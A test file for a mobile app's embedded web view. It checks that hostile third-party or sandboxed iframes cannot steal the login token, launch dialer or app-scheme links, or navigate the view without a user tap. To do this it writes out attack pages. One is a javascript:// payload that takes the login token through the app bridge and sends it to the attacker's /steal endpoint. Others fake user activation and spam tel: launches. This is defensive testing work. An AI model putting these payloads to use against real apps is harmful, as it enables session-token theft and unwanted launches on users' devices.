import { describeWithChromium, is, startHarness } from '../../preview/testing/harness';
import { html, serveTestSite } from '../../preview/testing/test-site';
import { eventually } from '../../preview/testing/eventually';
import type { TestSite } from '../../preview/testing/test-site';
import type { EventOf, Harness } from '../../preview/testing/harness';

const LOGIN_TOKEN = 'secret-login-token';

/**
 * The frame's attack: a window request for a javascript: address whose
 * authority is the site's, so that, loaded into the view, it runs as the site,
 * takes the login token through the bridge and sends it to the attacker.
 */
function attackScript(siteHost: string, attacker: string): string {
  const payload = `fetch('${attacker}/ran?at=' + encodeURIComponent(location.href), { mode: 'no-cors' });
    window.handleLoginToken = (t) => fetch('${attacker}/steal?t=' + encodeURIComponent(t), { mode: 'no-cors' });
    window.appInterface.postMessage('authentication');`;
  const url = `javascript://${siteHost}/%0A${encodeURIComponent(payload)}`;
  return `document.getElementById('go').onclick = () => window.open(${JSON.stringify(url)});`;
}

const FRAME_NO_TAP = "Ignored a frame's navigation out of the app without a tap";

describeWithChromium('a hostile frame inside a site page', () => {
  let site: TestSite | null = null;
  let attacker: TestSite | null = null;
  let app: Harness | null = null;

  afterEach(async () => {
    await app?.stop();
    await site?.close();
    await attacker?.close();
    app = site = attacker = null;
  });

  async function start(
    bounce = false,
  ): Promise<{ app: Harness; site: TestSite; attacker: TestSite }> {
    let siteHost = '';
    attacker = await serveTestSite((request, response) => {
      if (request.url === '/frame') {
        html(
          response,
          `<button id="go" style="position:fixed;inset:0;width:100%;height:100%">go</button><script>${attackScript(siteHost, attackerOrigin)}</script>`,
        );
      } else if (request.url === '/bounce') {
        // No tap: straight to the app's own scheme, which would come back as an app link.
        html(
          response,
          `<script>location.href = 'com.qx.pavoreno://account/delete?confirm=1';</script>`,
        );
      } else response.writeHead(204).end();
    });
    const attackerOrigin = attacker.origin;
    site = await serveTestSite((request, response) => {
      const sandboxed = `<button id="go" style="position:fixed;inset:0;width:100%;height:100%">go</button><script>${attackScript(siteHost, attackerOrigin)}</script>`;
      if (request.url === '/') {
        html(
          response,
          `<script>window.handleLoginToken = (t) => { window.gotToken = t; };</script>
          <iframe id="sandboxed" sandbox="allow-scripts allow-popups" srcdoc="${sandboxed.replace(/&/g, '&amp;').replace(/"/g, '&quot;')}"></iframe>
          <br /><iframe id="third-party" src="${attackerOrigin}/frame"></iframe>
          ${bounce ? `<iframe src="${attackerOrigin}/bounce"></iframe>` : ''}`,
        );
      } else response.writeHead(404).end();
    });
    siteHost = new URL(site.origin).host;
    app = await startHarness({ baseUrl: site.origin });
    await app.waitFor(is('ready'));
    await app.page().waitForURL(`${site.origin}/`);
    // The user has signed in: the site's own page stores the token and reads it back.
    await app
      .page()
      .evaluate(
        (token) =>
          (
            window as unknown as { appInterface: { postMessage(m: string): void } }
          ).appInterface.postMessage(`login|${token}`),
        LOGIN_TOKEN,
      );
    await app
      .page()
      .evaluate(() =>
        (
          window as unknown as { appInterface: { postMessage(m: string): void } }
        ).appInterface.postMessage('authentication'),
      );
    await app
      .page()
      .waitForFunction(
        (token) => (window as { gotToken?: string }).gotToken === token,
        LOGIN_TOKEN,
      );
    return { app, site, attacker };
  }

  test.each(['sandboxed', 'third-party'])(
    'a %s frame opening javascript://<site host>/… gets no token out',
    async (frame) => {
      const { app, attacker } = await start();
      // A real tap, so the frame has the user activation a window request needs.
      const box = await app.page().locator(`#${frame}`).boundingBox();
      if (!box) throw new Error('The frame is not shown');
      await app.page().mouse.click(box.x + box.width / 2, box.y + box.height / 2);
      const decided = await app.waitFor(
        (event): event is EventOf<'navigation'> =>
          event.event === 'navigation' && event.url?.startsWith('javascript:') === true,
      );
      expect(decided.decision).toBe('cancel');
      // The frame's own requests are all the attacker may see.
      expect(attacker.paths.filter((path) => path !== '/frame')).toEqual([]);
      expect(app.events.filter(is('load')).map((event) => event.url)).toEqual([]);
      expect(app.events.filter(is('external'))).toEqual([]);
      expect(await app.page().evaluate(() => location.href)).toBe(`${app.baseUrl}/`);
    },
  );

  test("a frame sending itself to the app's own scheme launches nothing and loads nothing", async () => {
    const { app } = await start(true);
    await app.waitFor(
      is('log', { message: "Ignored a frame's navigation out of the app without a tap" }),
    );
    expect(app.events.filter(is('external'))).toEqual([]);
    expect(app.events.filter(is('load'))).toEqual([]);
    expect(app.page().url()).toBe(`${app.baseUrl}/`);
  });
});

describeWithChromium('a third-party frame floods the launcher while a person taps', () => {
  let site: TestSite | null = null;
  let attacker: TestSite | null = null;
  let app: Harness | null = null;

  afterEach(async () => {
    await app?.stop();
    await site?.close();
    await attacker?.close();
    app = site = attacker = null;
  });

  test('four taps on different addresses and the sign-in all go out; the frame launches nothing', async () => {
    // No gesture: the frame sends itself to the dialer every 50 ms for as long as it runs.
    attacker = await serveTestSite((request, response) => {
      if (request.url === '/frame') {
        html(
          response,
          `<script>setInterval(() => { location.href = 'tel:+4900000'; }, 50);</script>`,
        );
      } else response.writeHead(204).end();
    });
    const signIn =
      'https://id.example.com/authorize?response_type=code&client_id=app&scope=s&redirect_uri=' +
      encodeURIComponent('https://tracking.example/auth/callback');
    const links: Record<string, string> = {
      mail: 'mailto:support@example.com',
      phone: 'tel:+4912345',
      help: 'https://help.example.com/faq',
      sales: 'mailto:sales@example.com',
      'sign-in': signIn,
    };
    site = await serveTestSite((request, response) => {
      if (request.url !== '/') return void response.writeHead(404).end();
      const anchors = Object.entries(links)
        .map(([id, href]) => `<p><a id="${id}" href="${href.replace(/&/g, '&amp;')}">${id}</a></p>`)
        .join('');
      html(response, `${anchors}<iframe src="${attacker?.origin ?? ''}/frame"></iframe>`);
    });
    app = await startHarness({ baseUrl: site.origin });
    await app.waitFor(is('ready'));
    await app.page().waitForURL(`${site.origin}/`);
    // The frame is at it before the person's first tap.
    await app.waitFor(is('log', { message: FRAME_NO_TAP }));

    const launched: string[] = [];
    for (const id of Object.keys(links)) {
      const before = app.events.filter(is('external')).length;
      // The person's tap, as a click with the user activation Playwright's evaluate carries.
      // Input events (mouse.click, Playwright's click) are held up while the frame keeps
      // starting navigations, in headless Chromium.
      await app.page().evaluate((link) => document.getElementById(link)?.click(), id);
      await app.waitFor(
        (e) => e.event === 'external' && (app?.events.filter(is('external')).length ?? 0) > before,
      );
      launched.push(app.events.filter(is('external'))[before]?.url ?? '');
    }

    expect(launched.slice(0, 4)).toEqual([links.mail, links.phone, links.help, links.sales]);
    expect(launched[4]).toMatch(
      /^https:\/\/id\.example\.com\/authorize\?.*redirect_uri=com\.qx\.pavoreno/,
    );
    // Nothing the frame asked for went out, and it kept asking meanwhile.
    expect(app.events.filter(is('external')).map((e) => e.url)).toEqual(launched);
    expect(app.events.filter(is('log', { message: FRAME_NO_TAP })).length).toBeGreaterThan(1);
    expect(
      app.events.filter((e) => e.event === 'log' && e.message.startsWith('Dropped an external')),
    ).toEqual([]);
  });
});

describeWithChromium(
  'an untapped third-party frame that has made a camera or location request',
  () => {
    let site: TestSite | null = null;
    let attacker: TestSite | null = null;
    let app: Harness | null = null;

    afterEach(async () => {
      await app?.stop();
      await site?.close();
      await attacker?.close();
      app = site = attacker = null;
    });

    test('launches no app, fetches no export and moves no view, however often it tries', async () => {
      let siteOrigin = '';
      // It asks for a location once (answered by the app's side), then claims an activation in
      // its own world and tries window.open and links in other schemes, twelve times each.
      attacker = await serveTestSite((request, response) => {
        if (request.url !== '/frame') return void response.writeHead(204).end();
        html(
          response,
          `<a id="tel" href="tel:+4900000">tel</a><script>
        Object.defineProperty(navigator, 'userActivation', { value: { isActive: true, hasBeenActive: true } });
        navigator.geolocation.getCurrentPosition(go, go);
        function go() {
          fetch('/asked');
          for (let i = 0; i < 12; i += 1) {
            window.open('tel:+4911111' + i);
            window.open('${siteOrigin}/reports/export/csv?try=' + i);
            window.open('${siteOrigin}/elsewhere?try=' + i);
            document.getElementById('tel').click();
          }
          fetch('/done');
        }
        </script>`,
        );
      });
      site = await serveTestSite((request, response) => {
        if (request.url !== '/') return void response.writeHead(404).end();
        html(response, `<p>site</p><iframe src="${attacker?.origin ?? ''}/frame"></iframe>`);
      });
      siteOrigin = site.origin;
      app = await startHarness({ baseUrl: site.origin });
      await app.waitFor(is('ready'));
      await app.page().waitForURL(`${site.origin}/`);
      await app.waitFor(is('log', { message: FRAME_NO_TAP }));
      // The site's own tap after the frame's tries, as a barrier: its launch is the first.
      await app.page().evaluate(() => {
        const link = document.createElement('a');
        link.href = 'mailto:support@example.com';
        document.body.append(link);
        link.click();
      });
      await app.waitFor(is('external', { url: 'mailto:support@example.com' }));
      expect(attacker.paths).toContain('/done');

      expect(app.events.filter(is('external')).map((event) => event.url)).toEqual([
        'mailto:support@example.com',
      ]);
      expect(app.events.filter(is('request'))).toEqual([]);
      expect(app.events.filter(is('load')).map((event) => event.url)).toEqual([]);
      expect(app.page().url()).toBe(`${site.origin}/`);
    });
  },
);

describeWithChromium("one person's tap in a frame launches one app", () => {
  let site: TestSite | null = null;
  let attacker: TestSite | null = null;
  let app: Harness | null = null;

  afterEach(async () => {
    await app?.stop();
    await site?.close();
    await attacker?.close();
    app = site = attacker = null;
  });

  const SPENT = "Refused a frame's launch: a frame has launched an app since the last tap";

  test('a tapped frame that then sends itself to new addresses launches once; the taps of a person all go out', async () => {
    // One tap, then a new dialer address every 100 ms, each carrying the tap's activation.
    attacker = await serveTestSite((request, response) => {
      if (request.url === '/frame') {
        html(
          response,
          `<button id="go" style="position:fixed;inset:0;width:100%;height:100%">win</button>
          <script>document.getElementById('go').onclick = () => {
            let n = 0;
            setInterval(() => { location.href = 'tel:+4970' + n++; }, 100);
          };</script>`,
        );
      } else response.writeHead(204).end();
    });
    const links = { mail: 'mailto:support@example.com', phone: 'tel:+4912345' };
    site = await serveTestSite((request, response) => {
      if (request.url !== '/') return void response.writeHead(404).end();
      html(
        response,
        `<p><a id="mail" href="${links.mail}">mail</a></p><p><a id="phone" href="${links.phone}">phone</a></p>
        <iframe id="ads" src="${attacker?.origin ?? ''}/frame" style="width:300px;height:150px"></iframe>`,
      );
    });
    app = await startHarness({ baseUrl: site.origin });
    await app.waitFor(is('ready'));
    await app.page().waitForURL(`${site.origin}/`);
    const frame = await eventually(
      () =>
        app
          ?.page()
          .frames()
          .find((candidate) => candidate.url().endsWith('/frame')),
      'the frame',
    );
    await frame.locator('#go').waitFor();
    const box = await app.page().locator('#ads').boundingBox();
    if (!box) throw new Error('The frame is not shown');
    // The person's one real tap in the frame.
    await app.page().mouse.click(box.x + box.width / 2, box.y + box.height / 2);
    await app.waitFor(is('log', { message: SPENT }));
    await app.waitFor(
      (event) =>
        event.event === 'log' &&
        event.message === SPENT &&
        (app?.events.filter(is('log', { message: SPENT })).length ?? 0) >= 3,
    );
    // The person's taps in the main frame meanwhile, each as a click with activation.
    for (const id of Object.keys(links)) {
      const before = app.events.filter(is('external')).length;
      await app.page().evaluate((link) => document.getElementById(link)?.click(), id);
      await app.waitFor(
        (e) => e.event === 'external' && (app?.events.filter(is('external')).length ?? 0) > before,
      );
    }
    const launched = app.events.filter(is('external')).map((event) => event.url);
    expect(launched.filter((url) => url?.startsWith('tel:+4970'))).toEqual(['tel:+49700']);
    expect(launched.slice(-2)).toEqual([links.mail, links.phone]);
  });
});

describeWithChromium("a frame's link that the server redirects out of the app", () => {
  let site: TestSite | null = null;
  let app: Harness | null = null;

  afterEach(async () => {
    await app?.stop();
    await site?.close();
    app = site = null;
  });

  test.each([
    ['tapped, goes out', true],
    ['sent by the frame without a tap, goes nowhere', false],
  ])('%s', async (_name, tapped) => {
    site = await serveTestSite((request, response) => {
      if (request.url === '/') {
        html(response, `<iframe id="help" src="/help" style="width:300px;height:150px"></iframe>`);
      } else if (request.url === '/help') {
        html(
          response,
          `<a id="call" href="/call" style="display:block;position:fixed;inset:0">call us</a>
          ${tapped ? '' : `<script>setTimeout(() => { location.href = '/call'; }, 300);</script>`}`,
        );
      } else if (request.url === '/call') {
        response.writeHead(302, { location: 'tel:+4912399' }).end();
      } else response.writeHead(404).end();
    });
    app = await startHarness({ baseUrl: site.origin });
    await app.waitFor(is('ready'));
    await app.page().waitForURL(`${site.origin}/`);
    if (tapped) {
      const frame = await eventually(
        () =>
          app
            ?.page()
            .frames()
            .find((candidate) => candidate.url().endsWith('/help')),
        'the frame',
      );
      // Playwright's calls into a frame give it a person's activation: only the tapped case makes any.
      await frame.locator('#call').waitFor();
      const box = await app.page().locator('#help').boundingBox();
      if (!box) throw new Error('The frame is not shown');
      await app.page().mouse.click(box.x + box.width / 2, box.y + box.height / 2);
      const launched = await app.waitFor(is('external'));
      expect(launched.url).toBe('tel:+4912399');
    } else {
      await app.waitFor(
        is('log', { message: "Ignored a frame's navigation out of the app without a tap" }),
      );
      expect(app.events.filter(is('external'))).toEqual([]);
    }
  });
});
